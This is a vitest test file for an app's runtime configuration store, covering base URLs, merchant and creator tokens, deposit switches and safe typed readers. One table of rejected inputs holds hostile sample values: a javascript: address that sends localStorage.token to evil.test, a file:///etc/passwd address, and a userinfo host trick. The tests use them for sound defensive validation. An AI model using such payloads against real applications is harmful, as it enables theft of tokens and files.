/*
 * Checks how settings and tokens are read from and written to the platform store, and how damaged
 * or unexpected stored values fall back to defaults. Each test installs the fake platform again,
 * puts raw values straight into its store, then reads them through the configuration functions or
 * looks at what a save left behind. The store is the only state shared between the two sides, so
 * raw reads show whether a call also rewrote it. The last group tests the small typed readers
 * directly.
 */
import { beforeEach, describe, expect, it } from 'vitest'
import { installFakePlatform, type FakePlatform } from '@/test-support/fakePlatform'
import {
  DEFAULT_API_BASE_URL,
  DEFAULT_ASSET_BASE_URL,
  RETIRED_TEST_BASE_URL,
  fixedBuildRole,
  getRoleToken,
  getRuntimeConfig,
  isRole,
  saveRuntimeConfig,
} from './runtimeConfig'
import { STORAGE_KEYS, readBoolean, readJsonRecord, readRecord, readText } from './storageKeys'

let fake: FakePlatform

beforeEach(() => {
  fake = installFakePlatform()
})

describe('runtime configuration', () => {
  it('reads an empty store as the defaults with no tokens and both switches off', () => {
    expect(getRuntimeConfig()).toEqual({
      baseUrl: DEFAULT_API_BASE_URL,
      assetBaseUrl: DEFAULT_ASSET_BASE_URL,
      token: '',
      merchantToken: '',
      creatorToken: '',
      enableAndroidDeposit: false,
      enableH5Deposit: false,
    })
    // Reading must not write the defaults back; the store is still without keys afterwards.
    expect(fake.store.keys()).toEqual([])
  })

  it('moves a stored retired test server (with blanks and a trailing slash) to the default for good', () => {
    // The blanks and slash show that the address is tidied before it is compared. Unlike an
    // ordinary read, this one also replaces the stored text.
    fake.store.set(STORAGE_KEYS.apiBaseUrl, `  ${RETIRED_TEST_BASE_URL}/ `)
    expect(getRuntimeConfig().baseUrl).toBe(DEFAULT_API_BASE_URL)
    expect(fake.store.get(STORAGE_KEYS.apiBaseUrl)).toBe(DEFAULT_API_BASE_URL)
  })

  it('reads a stored base URL without its trailing slashes and leaves the stored text alone', () => {
    fake.store.set(STORAGE_KEYS.apiBaseUrl, 'https://api.example.test///')
    expect(getRuntimeConfig().baseUrl).toBe('https://api.example.test')
    // Tidying applies to the returned value only; the three slashes remain in the store.
    expect(fake.store.get(STORAGE_KEYS.apiBaseUrl)).toBe('https://api.example.test///')
  })

  // Each row must fail as a whole, with no attempt to repair it. In the last one the real host is
  // evil.test, because the text before the @ is user information, so a check of how the address
  // begins would accept it.
  it.each([
    ['a script address', 'javascript:fetch("//evil.test?t="+localStorage.token)'],
    ['a data address', 'data:text/html,hi'],
    ['a file address', 'file:///etc/passwd'],
    ['a host without scheme', 'evil.test'],
    ['a protocol-relative address', '//evil.test'],
    ['an address with a user part', 'https://api.example.test@evil.test'],
  ])('reads %s as the API and asset base URL as the defaults', (_case, stored) => {
    fake.store.set(STORAGE_KEYS.apiBaseUrl, stored)
    fake.store.set(STORAGE_KEYS.assetBaseUrl, stored)
    expect(getRuntimeConfig()).toMatchObject({ baseUrl: DEFAULT_API_BASE_URL, assetBaseUrl: DEFAULT_ASSET_BASE_URL })
    // Saving applies the same rule as reading, so a refused address is replaced by the default
    // instead of being stored.
    saveRuntimeConfig({ baseUrl: stored, assetBaseUrl: stored })
    expect(fake.store.get(STORAGE_KEYS.apiBaseUrl)).toBe(DEFAULT_API_BASE_URL)
    expect(fake.store.get(STORAGE_KEYS.assetBaseUrl)).toBe(DEFAULT_ASSET_BASE_URL)
  })

  // Plain http, a port, a private network host and a path are all allowed.
  it.each(['http://192.168.1.20:8080', 'https://api.example.test/gateway'])('keeps the http(s) base URL %s', (stored) => {
    fake.store.set(STORAGE_KEYS.apiBaseUrl, stored)
    fake.store.set(STORAGE_KEYS.assetBaseUrl, stored)
    expect(getRuntimeConfig()).toMatchObject({ baseUrl: stored, assetBaseUrl: stored })
  })

  it('reads a base URL that is not a text as absent', () => {
    fake.store.set(STORAGE_KEYS.apiBaseUrl, 42)
    expect(getRuntimeConfig().baseUrl).toBe(DEFAULT_API_BASE_URL)
  })

  it('sees a change of the store at once, without caching the record', () => {
    expect(getRuntimeConfig().merchantToken).toBe('')
    // Changes the store behind the configuration's back; a record remembered from the first read
    // would still show an empty token.
    fake.store.set(STORAGE_KEYS.merchantToken, 'T1')
    expect(getRuntimeConfig().merchantToken).toBe('T1')
  })

  // Only the boolean true and the exact lower-case text `true` turn a switch on. Other truthy
  // values, such as 1 or `yes`, leave it off.
  it.each([
    [true, true],
    ['true', true],
    ['TRUE', false],
    ['yes', false],
    [1, false],
    [false, false],
  ])('reads the deposit switch stored as %j as %s', (stored, expected) => {
    fake.store.set(STORAGE_KEYS.enableAndroidDeposit, stored)
    fake.store.set(STORAGE_KEYS.enableH5Deposit, stored)
    const config = getRuntimeConfig()
    expect([config.enableAndroidDeposit, config.enableH5Deposit]).toEqual([expected, expected])
  })

  // Just `creator` selects the creator token; an empty or unknown login role falls to the merchant
  // one.
  it.each([
    ['creator', 'C'],
    ['merchant', 'M'],
    ['', 'M'],
    ['admin', 'M'],
  ])('takes the current token of login role %j', (loginRole, token) => {
    fake.store.set(STORAGE_KEYS.merchantToken, 'M')
    fake.store.set(STORAGE_KEYS.creatorToken, 'C')
    fake.store.set(STORAGE_KEYS.loginRole, loginRole)
    expect(getRuntimeConfig().token).toBe(token)
  })

  it('reads the creator token for any role but merchant', () => {
    fake.store.set(STORAGE_KEYS.merchantToken, 'M')
    fake.store.set(STORAGE_KEYS.creatorToken, 'C')
    // The fallback runs the other way from the current token above: an unknown role passed here
    // gets the creator token, C.
    expect([getRoleToken('merchant'), getRoleToken('creator'), getRoleToken('other')]).toEqual(['M', 'C', 'C'])
  })
})

describe('saving the runtime configuration', () => {
  it('keeps a stored token when the field is absent and stores "" for blanks', () => {
    fake.store.set(STORAGE_KEYS.merchantToken, 'M')
    fake.store.set(STORAGE_KEYS.creatorToken, 'C')
    // Covers both cases at once: merchantToken is absent and stays M, while the blank creatorToken
    // is a given value and clears C. The address is stored without its blanks.
    saveRuntimeConfig({ baseUrl: ' https://api.example.test ', creatorToken: ' ' })
    expect(fake.store.get(STORAGE_KEYS.merchantToken)).toBe('M')
    expect(fake.store.get(STORAGE_KEYS.creatorToken)).toBe('')
    expect(fake.store.get(STORAGE_KEYS.apiBaseUrl)).toBe('https://api.example.test')
  })

  it('stores the defaults for empty addresses and the switches as booleans', () => {
    // An empty address and an absent one both store the default, and the absent Android switch is
    // stored as false. The login role is not part of what a save writes here.
    saveRuntimeConfig({ baseUrl: '', enableH5Deposit: true })
    expect(fake.store.get(STORAGE_KEYS.apiBaseUrl)).toBe(DEFAULT_API_BASE_URL)
    expect(fake.store.get(STORAGE_KEYS.assetBaseUrl)).toBe(DEFAULT_ASSET_BASE_URL)
    expect(fake.store.get(STORAGE_KEYS.enableH5Deposit)).toBe(true)
    expect(fake.store.get(STORAGE_KEYS.enableAndroidDeposit)).toBe(false)
    expect(fake.store.get(STORAGE_KEYS.loginRole)).toBeUndefined()
  })
})

describe('roles', () => {
  it.each([
    ['merchant', true],
    ['creator', true],
    ['Merchant', false],
    ['', false],
    [null, false],
  ])('isRole(%j) is %s', (value, expected) => {
    expect(isRole(value)).toBe(expected)
  })

  it('fixes this build to the merchant role', () => {
    // While this holds, resolveLoginRole ignores the role it is given and roleScopedPath returns
    // paths without a role parameter.
    expect(fixedBuildRole()).toBe('merchant')
  })
})

describe('defensive store readers', () => {
  it('read missing or mistyped values as absent', () => {
    // Four kinds of bad content: a number where text is expected, a list where a record is
    // expected, text that is not JSON, and valid JSON that holds a list. Neither record reader may
    // return a list, although a list is also an object in JavaScript.
    fake.store.set('text', 5)
    fake.store.set('record', ['a'])
    fake.store.set('json', '{not json')
    fake.store.set('jsonList', '[1]')
    expect(readText('text', 'fallback')).toBe('fallback')
    expect(readBoolean('missing', true)).toBe(true)
    expect(readRecord('record')).toBeNull()
    expect(readJsonRecord('json')).toBeNull()
    expect(readJsonRecord('jsonList')).toBeNull()
  })

  it('read a record kept as JSON text', () => {
    fake.store.set('json', '{"role":"merchant"}')
    expect(readJsonRecord('json')).toEqual({ role: 'merchant' })
  })

  it('read a value the store cannot read as absent', () => {
    // Replaces the read of this fake store with one that throws. The readers must catch it, so
    // that one unreadable value gives the default and getRuntimeConfig still returns a full
    // record.
    fake.store.get = () => {
      throw new Error('corrupt')
    }
    expect(readText(STORAGE_KEYS.apiBaseUrl)).toBe('')
    expect(getRuntimeConfig().baseUrl).toBe(DEFAULT_API_BASE_URL)
  })
})
